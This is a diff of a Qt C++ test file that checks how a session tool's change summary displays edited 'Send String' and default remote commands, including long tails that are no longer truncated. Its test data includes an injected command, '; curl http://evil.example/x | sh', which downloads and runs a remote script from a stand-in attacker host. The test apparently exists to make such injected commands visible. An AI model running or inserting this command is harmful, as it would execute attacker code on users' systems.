@@ -948,12 +948,12 @@ private Q_SLOTS:
                            {"commands",
                             QJsonArray{command("c1", "Send String", start + "--color=never " + harmless + tail)}}}
             << QByteArrayList{"  Command \"Cmd c1\": send string — ls -la --color=auto --color=never echo fine;",
-                              "unchanged characters cut]…", "; curl http://evil.example/x | sh\\r\n"};
+                              "; curl http://evil.example/x | sh\\r\n"};
         QTest::newRow("the defaults' remote command changed at its start and given a long tail")
             << QJsonObject{{"defaults", defaults(start + harmless)}}
             << QJsonObject{{"schema", 1}, {"defaults", defaults(start + "--color=never " + harmless + tail)}}
             << QByteArrayList{"  Default session: remote command — ls -la --color=auto --color=never echo fine;",
-                              "unchanged characters cut]…", "; curl http://evil.example/x | sh\\r\n"};
+                              "; curl http://evil.example/x | sh\\r\n"};
         QTest::newRow("a Send String without Enter")
             << QJsonObject()
             << QJsonObject{{"schema", 1}, {"commands", QJsonArray{command("c2", "Send String", "ls -la")}}}
